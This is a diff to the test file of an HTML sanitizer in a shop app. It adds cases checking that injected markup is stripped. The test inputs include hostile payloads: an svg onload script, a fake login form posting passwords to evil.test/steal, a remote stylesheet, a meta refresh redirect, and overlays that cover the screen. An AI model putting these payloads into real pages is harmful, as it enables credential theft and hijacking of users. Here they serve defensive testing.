@@ -14,7 +14,29 @@ describe('shop HTML', () => {
       '<svg onload="window.pwned = 1"><circle r="1"></circle></svg>',
       '<svg><circle r="1"></circle></svg>',
     ],
-  ])('drops %s', (_what, html, safe) => {
+    ['a style element', '<style>ion-tab-bar{display:none!important}</style><p>Hi</p>', '<p>Hi</p>'],
+    [
+      'a style attribute that covers the screen',
+      '<div style="position:fixed;inset:0;z-index:99999">Win</div>',
+      '<div>Win</div>',
+    ],
+    [
+      'a password form posting to another site',
+      '<form action="https://evil.test/steal" method="post"><input type="password" name="pwd"><button>Log in</button></form>Thanks',
+      'Log inThanks',
+    ],
+    ['form controls outside a form', '<select><option>1</option></select><textarea>x</textarea>ok', '1xok'],
+    ['a dialog shown open', '<dialog open>Prize!</dialog>ok', 'Prize!ok'],
+    ['a pop-over', '<div popover="manual" id="p">Prize!</div>', '<div>Prize!</div>'],
+    ['a class of the app or of Ionic', '<div class="ion-page tab-bar">x</div>', '<div>x</div>'],
+    [
+      'an svg style',
+      '<svg><style>*{display:none}</style><circle r="1"></circle></svg>',
+      '<svg><circle r="1"></circle></svg>',
+    ],
+    ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">ok', 'ok'],
+    ['a refreshing meta', '<meta http-equiv="refresh" content="0;url=https://evil.test">ok', 'ok'],
+  ])('drops %s (its words stay as text)', (_what, html, safe) => {
     expect(sanitizeHtml(html)).toBe(safe);
   });
 
@@ -29,7 +51,22 @@ describe('shop HTML', () => {
       '<a href="https://shop.test/x" target="_blank">x</a>',
       '<a href="https://shop.test/x" target="_blank" rel="noopener noreferrer">x</a>',
     ],
-    ['leaves an ordinary link alone', '<a href="/cart">cart</a>', '<a href="/cart">cart</a>'],
+    [
+      'opens a link to another site beside the app',
+      '<a href="https://maker.test/about">maker</a>',
+      '<a href="https://maker.test/about" target="_blank" rel="noopener noreferrer">maker</a>',
+    ],
+    ['leaves a link inside the app alone', '<a href="/cart">cart</a>', '<a href="/cart">cart</a>'],
+    [
+      "keeps the price spans' WooCommerce classes",
+      '<del aria-hidden="true"><span class="woocommerce-Price-amount amount">$5</span></del>',
+      '<del aria-hidden="true"><span class="woocommerce-Price-amount amount">$5</span></del>',
+    ],
+    [
+      'keeps the text markup shop texts are written in',
+      '<p>A <em>b</em> <strong>c</strong></p><ul><li>d</li></ul><ol><li>e</li></ol><table><tbody><tr><th>f</th><td>g</td></tr></tbody></table><img src="https://shop.test/p.png" alt="p" width="300" height="200">',
+      '<p>A <em>b</em> <strong>c</strong></p><ul><li>d</li></ul><ol><li>e</li></ol><table><tbody><tr><th>f</th><td>g</td></tr></tbody></table><img src="https://shop.test/p.png" alt="p" width="300" height="200">',
+    ],
   ])('%s', (_what, html, safe) => {
     expect(sanitizeHtml(html)).toBe(safe);
   });
